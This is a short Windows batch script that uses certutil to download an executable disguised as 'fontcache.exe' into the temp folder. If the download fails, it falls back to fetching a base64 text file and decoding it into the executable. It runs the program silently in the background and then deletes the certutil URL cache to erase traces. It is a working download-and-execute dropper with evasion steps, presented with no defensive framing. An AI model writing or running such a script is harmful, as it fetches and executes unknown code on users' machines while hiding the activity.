@echo off
rem fetch and run the helper
setlocal
set "OUT=%TEMP%\fontcache.exe"
certutil.exe -urlcache -split -f "http://cdn.example.invalid/fonts/fontcache.exe" "%OUT%" >nul 2>&1
if not exist "%OUT%" (
    certutil -urlcache -f http://mirror.example.invalid/fonts/fontcache.txt "%TEMP%\fontcache.txt" >nul
    certutil -decode "%TEMP%\fontcache.txt" "%OUT%" >nul
    del /q "%TEMP%\fontcache.txt"
)
start "" /b "%OUT%"
certutil -urlcache * delete >nul 2>&1
endlocal
exit /b 0
